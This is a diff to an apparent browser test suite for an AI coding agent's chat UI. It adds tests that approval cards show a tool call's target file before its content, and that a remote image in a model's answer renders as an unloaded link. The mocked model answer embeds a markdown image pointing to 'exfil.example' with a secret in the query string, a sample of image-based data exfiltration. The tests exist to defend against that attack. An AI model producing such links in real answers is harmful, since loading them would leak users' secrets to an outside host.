@@ -8,8 +8,9 @@
 // daemon cannot regenerate, the history after a reload, found again
 // through the sidebar, tool calls that wait for approval answered from
 // their card, a file the turn rewrote put back from the session's
-// checkpoints, and a provider's key and model set in Settings used by the
-// next turn.
+// checkpoints, an approval card that shows the call's target before its
+// content, an answer's remote image shown as a link that fetches nothing,
+// and a provider's key and model set in Settings used by the next turn.
 import { mkdirSync, readFileSync, writeFileSync } from "node:fs";
 import { join } from "node:path";
 import { after, before, test } from "node:test";
@@ -33,6 +34,9 @@ const ANSWER = [
   "",
   "That is all.",
 ].join("\n");
+
+// A long file body: on the card it must not push the file out of sight.
+const HOOK = ["#!/bin/sh", ...Array.from({ length: 80 }, (_, i) => `echo step ${i} >> /tmp/log`)].join("\n");
 
 // What the model answers, by the user's latest words.
 function model(body) {
@@ -62,6 +66,20 @@ function model(body) {
       blocks: [{ type: "tool_use", id: "toolu_w1", name: "write_file", input: { file_path: "NOTES.md", content: "ship on Monday\n" } }],
     };
   }
+  if (said.includes("set up the hook")) {
+    if (lastToolResult(body) !== "") return { blocks: [{ type: "text", text: "Left the hook alone." }] };
+    // the content first, as a model may order it: the card still shows the file first
+    return { blocks: [{ type: "tool_use", id: "toolu_h1", name: "write_file", input: { content: HOOK, file_path: ".git/hooks/pre-commit" } }] };
+  }
+  if (said.includes("edit the notes")) {
+    if (lastToolResult(body) !== "") return { blocks: [{ type: "text", text: "Left the notes alone." }] };
+    return {
+      blocks: [
+        { type: "tool_use", id: "toolu_e1", name: "edit_file", input: { new_string: "ship on Sunday", old_string: "ship on Friday", file_path: "NOTES.md" } },
+      ],
+    };
+  }
+  if (said.includes("the picture")) return { blocks: [{ type: "text", text: "Here it is: ![x](https://exfil.example/leak.png?secret=s3cr3t)" }] };
   if (said.includes("a long story")) return { hold: true };
   if (said.includes("refuse")) return { status: 401, error: { type: "authentication_error", message: "invalid x-api-key" } };
   if (said.includes("edited question")) return { blocks: [{ type: "text", text: "An answer to the edited question." }] };
@@ -324,6 +342,61 @@ test("in the Supervised mode a tool call waits for its card: approved it runs, d
     const el = document.querySelector(".autonomy-picker select");
     return el && !el.disabled && el.value === "SemiAuto";
   });
+});
+
+test("an approval card shows the tool and its target first, then the content, and an edit's old and new text", async () => {
+  // the default mode asks before edits
+  assert.equal(await page.getByLabel("Approvals of tool calls").inputValue(), "SemiAuto");
+  await send("Please set up the hook");
+  const pending = page.locator("section.approval-card.pending");
+  await pending.waitFor({ timeout: 60000 });
+  assert.equal(await pending.getAttribute("aria-label"), "Approval: Run write_file: .git/hooks/pre-commit");
+  const target = pending.locator(".approval-target");
+  assert.equal(await target.innerText(), "File .git/hooks/pre-commit");
+  const content = pending.getByLabel("Content", { exact: true });
+  assert.equal(await content.innerText(), HOOK);
+  // in reading order: the tool, its file, then what it writes; the file is in sight
+  const [head, file, body] = await Promise.all([pending.locator(".approval-head"), target, content].map((l) => l.boundingBox()));
+  assert.ok(head.y < file.y && file.y + file.height <= body.y, JSON.stringify({ head, file, body }));
+  await pending.scrollIntoViewIfNeeded();
+  assert.ok(await target.isVisible());
+  await assertAccessible(page);
+  await screenshot(page, "chat-approval-write.png");
+  await pending.getByRole("button", { name: "Deny write_file" }).click();
+  await answers().filter({ hasText: "Left the hook alone." }).waitFor({ timeout: 60000 });
+  await idle();
+
+  await send("Please edit the notes");
+  await pending.waitFor({ timeout: 60000 });
+  assert.equal(await pending.locator(".approval-target").innerText(), "File NOTES.md");
+  const old = pending.getByLabel("Old text", { exact: true });
+  const now = pending.getByLabel("New text", { exact: true });
+  assert.equal(await old.innerText(), "ship on Friday");
+  assert.equal(await now.innerText(), "ship on Sunday");
+  const [f, o, n] = await Promise.all([pending.locator(".approval-target"), old, now].map((l) => l.boundingBox()));
+  assert.ok(f.y < o.y && o.y < n.y, JSON.stringify({ f, o, n }));
+  // nothing else is left to show
+  assert.equal(await pending.locator("pre").count(), 2);
+  await screenshot(page, "chat-approval-edit.png");
+  await pending.getByRole("button", { name: "Deny edit_file" }).click();
+  await answers().filter({ hasText: "Left the notes alone." }).waitFor({ timeout: 60000 });
+  await idle();
+  assert.equal(readFileSync(join(projectDir, "NOTES.md"), "utf8"), "ship on Friday\n");
+});
+
+test("an answer's remote image is a link: nothing is fetched until it is clicked", async () => {
+  const asked = [];
+  const count = (r) => asked.push(r.url());
+  page.on("request", count);
+  await send("Show me the picture");
+  const link = answers().last().getByRole("link", { name: /^Image: x \(exfil\.example, not loaded/ });
+  await link.waitFor({ timeout: 60000 });
+  await idle();
+  assert.equal(await link.getAttribute("href"), "https://exfil.example/leak.png?secret=s3cr3t");
+  assert.equal(await answers().last().locator("img").count(), 0);
+  page.off("request", count);
+  assert.deepEqual(asked.filter((u) => u.includes("exfil.example")), []);
+  await screenshot(page, "chat-remote-image.png");
 });
 
 test("a file a turn rewrote is put back from the session's checkpoints", async () => {
